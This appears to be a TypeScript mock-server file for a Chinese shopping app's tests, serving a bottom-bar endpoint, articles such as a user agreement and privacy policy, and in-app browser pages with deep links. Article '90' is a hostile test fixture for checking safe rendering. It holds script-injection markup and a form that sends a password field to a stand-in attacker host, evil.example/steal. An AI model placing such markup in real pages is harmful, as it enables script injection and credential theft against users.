// The tab shell's bottom bar, the shared article pages and the in-app browser's test pages.
import { define, fail, ok, onReset, type Handler } from '../standIn.ts';
import { definePartnerPage } from '../partnerPages.ts';

// ---- "Diy/bottom": no replacements unless a journey sets some ----

const bottom = { reply: null as Record<string, unknown> | null };
// Without this, a bottom bar set by one journey would still be answered in the next one.
onReset(() => { bottom.reply = null; });

/** POST /index.php/wap/StandIn/shell with {"bottom":"<reply json>"}: what the next "Diy/bottom" answers. */
define(
  'StandIn/shell',
  (req) => {
    const b = req.get('bottom');
    // A request without the field leaves the stored reply alone, an empty field clears it, and
    // other text is parsed and replaces it. JSON.parse throws before the assignment, so malformed
    // text keeps the earlier reply.
    if (b !== undefined) bottom.reply = b ? (JSON.parse(b) as Record<string, unknown>) : null;
    return ok({ bottom: bottom.reply });
  },
  { signed: false },
);

define('Diy/bottom', (req) => {
  // Tested before the stored reply is looked at, so a wrong sign_type gets code 0 even after a
  // journey has set a bottom bar.
  if (req.get('sign_type') !== 'qarvel.Skin.bottom') return fail('sign_type 错误');
  // The stored object goes out whole, with its own code and msg, not wrapped in ok(). Reading does
  // not use it up: later requests get the same one until StandIn/shell changes it or a reset
  // clears it.
  return bottom.reply ?? ok({ list: [] });
});

// ---- articles ----

interface Article {
  title: string;
  keywords: string;
  content: string;
  /**
   * Set on '51', which points to a video; without it the reply carries an empty href.
   */
  href?: string;
}

const agreement = `<p>欢迎您使用曦禾商城！</p>
<p>本协议是您与曦禾商城运营方之间就曦禾商城平台服务所订立的协议。请您在注册前仔细阅读本协议，<b>特别是免除或限制责任的条款</b>。</p>
<h4>一、账号注册与使用</h4>
<p>1. 您应使用本人手机号码注册，并妥善保管账号与密码，因保管不善造成的损失由您自行承担。</p>
<p>2. 您不得将账号出借、转让或用于任何违法用途。</p>
<h4>二、商品与交易</h4>
<p>1. 平台展示的商品价格、库存等信息以下单时页面显示为准。</p>
<p>2. 订单支付成功后，平台将按约定时间安排发货；预售、拼团商品以活动规则为准。</p>
<h4>三、红包与曦豆</h4>
<p>红包仅可在红包商城内兑换商品，不可提现；曦豆余额可用于支付订单。</p>
<h4>四、其他</h4>
<p>本协议的解释、效力及纠纷解决均适用中华人民共和国法律。</p>`;

const privacy = `<p>曦禾商城（以下简称“我们”）深知个人信息对您的重要性，我们将按照法律法规的要求保护您的个人信息。</p>
<h4>一、我们收集的信息</h4>
<ul><li>注册信息：手机号码、昵称、头像；</li><li>交易信息：收货地址、订单记录、支付记录；</li><li>设备信息：设备型号、操作系统版本，用于保障账号安全。</li></ul>
<h4>二、我们如何使用信息</h4>
<p>用于完成下单、配送、售后与客服，以及经您授权后的位置服务（如附近加油站）。</p>
<h4>三、您的权利</h4>
<p>您可以在“我的-设置”中查询、更正个人信息，或申请注销账号。</p>
<p style="color:#ed7033">如对本政策有任何疑问，请联系客服：400-800-1234。</p>`;

/**
 * Keys are the article_id texts as a request sends them. Ids 16, 18 and 19 would not be served
 * from here once wallet.ts is loaded, since it defines its own variant for them.
 */
const articles: Record<string, Article> = {
  '1': { title: '新手指南', keywords: '注册 下单 支付', content: '<p>三步开启曦禾之旅：</p><ol><li>注册并登录账号</li><li>挑选商品加入购物车</li><li>确认订单并完成支付</li></ol>' },
  '2': { title: '用户协议', keywords: '曦禾商城用户服务协议', content: agreement },
  '14': { title: '隐私政策', keywords: '曦禾商城隐私政策', content: privacy },
  '31': { title: '曦禾商城元旦大促：全场满199减30', keywords: '元旦 促销', content: '<p>活动时间：12月28日至1月3日。</p><p>全场满199减30，可与新人券叠加使用。</p>' },
  '32': { title: '拼团会员说明', keywords: '拼团会员', content: '<p>开通拼团会员后可参与全部拼团活动，拼团成功后按规则返还红包。</p>' },
  '33': { title: '会员积分规则调整说明（2027年1月1日起）', keywords: '积分 规则', content: '<p>自2027年1月1日起，每消费1元累计1积分，积分有效期两年。</p>' },
  '34': { title: '关于春节期间物流配送时间的通知', keywords: '物流 春节', content: '<p>1月25日至2月5日期间下单的商品将于2月6日起陆续发货，生鲜类商品暂停配送。</p>' },
  '41': {
    title: '冬季养生：一碗好汤暖全家',
    keywords: '健康生活 分享',
    content: '<p>寒冬时节，来一碗山药排骨汤，暖胃又滋补。</p><p><img src="/upload/article/排骨汤.jpg" alt="排骨汤"></p><p>食材：排骨500克、铁棍山药一根、枸杞少许。</p><p>做法：排骨焯水后与山药同炖一小时，出锅前放入枸杞。</p>',
  },
  '42': { title: '曦禾好物推荐：新疆阿克苏冰糖心苹果', keywords: '好物 推荐', content: '<p>果园直发，脆甜多汁，每一口都是阳光的味道。</p><p><img src="/upload/article/苹果.jpg" alt="苹果"></p>' },
  '51': { title: '新人课堂：如何邀请好友', keywords: '新人课堂 视频', href: 'https://media.example.com/xihe/invite.mp4', content: '<p>观看视频，了解邀请好友的步骤与奖励规则。</p>' },
  // Hostile markup the app must show without running it.
  '90': {
    title: '活动公告',
    keywords: '公告',
    content: '<p id="notice-text">春节活动正在进行中</p><script>document.title="pwned"</script><img src="/upload/article/x.jpg" onerror="document.title=\'pwned\'"><iframe src="/partner-pages/shell/next.html"></iframe><form action="https://evil.example/steal"><input name="pwd"></form><a href="javascript:document.title=\'pwned\'">点我</a>',
  },
};

const articleMsg: Handler = (req) => {
  const a = articles[req.get('article_id') ?? ''];
  if (!a) return fail('文章不存在');
  // The spread comes last so that an article's own href replaces the empty default: '51' answers
  // its video address, '2' an empty href.
  return ok({ articleMsg: { article_id: Number(req.get('article_id')), add_time: '2026-12-01 10:00:00', href: '', ...a } });
};
// Registered without a `when`, this is the default for the endpoint. Variants with a `when` are
// tried before it whatever the order of registration, and a second default would throw.
define('Article/getMsg', articleMsg);

// ---- pages for the in-app browser: links to apps, the phone and maps ----

const page = (title: string, body: string) =>
  `<!doctype html><html lang="zh"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width,initial-scale=1"><title>${title}</title>
<style>body{font-family:sans-serif;margin:16px;color:#333}a{display:block;margin:12px 0;padding:10px;border:1px solid #ddd;border-radius:6px;color:#1677ff;text-decoration:none}</style></head><body>${body}</body></html>`;

// The anchors follow an href, while the script buttons assign location.href. The last button posts
// its message only if dedeInfo exists on window, so in a plain browser a click does nothing.
definePartnerPage(
  '/partner-pages/shell/links.html',
  page(
    '曦禾生活服务',
    `<h3>曦禾生活服务</h3>
<a id="alipay" href="alipays://platformapi/startapp?appId=20000067&url=https%3A%2F%2Fpay.example.com">去支付宝付款</a>
<a id="weixin" href="weixin://dl/business/?t=xihe2026">打开微信</a>
<a id="tel" href="tel:4008001234">拨打客服 400-800-1234</a>
<a id="amap" href="androidamap://navi?sourceApplication=xihe&lat=30.27&lon=120.15&dev=0">高德导航到门店</a>
<a id="bdmap" href="bdapp://map/navi?location=30.27,120.15">百度导航到门店</a>
<a id="qqmap" href="qqmap://map/routeplan?type=drive&tocoord=30.27,120.15">腾讯地图导航</a>
<a id="unknown" href="market://details?id=com.example">应用市场</a>
<a id="next" href="/partner-pages/shell/next.html">下一页</a>
<button id="script-weixin" type="button" onclick="location.href='weixin://dl/business/?t=script'">微信客服（脚本跳转）</button>
<button id="script-unknown" type="button" onclick="location.href='market://details?id=script'">应用市场（脚本跳转）</button>
<button id="dede" type="button" onclick="window.dedeInfo && window.dedeInfo.postMessage('order:20261221001')">通知 App</button>`,
  ),
);
// Reached from the link with id next on the links page and also the frame source in article '90',
// so renaming this path means changing both.
definePartnerPage('/partner-pages/shell/next.html', page('第二页', '<h3 id="next-page">第二页</h3><p>这是站内的下一页。</p>'));
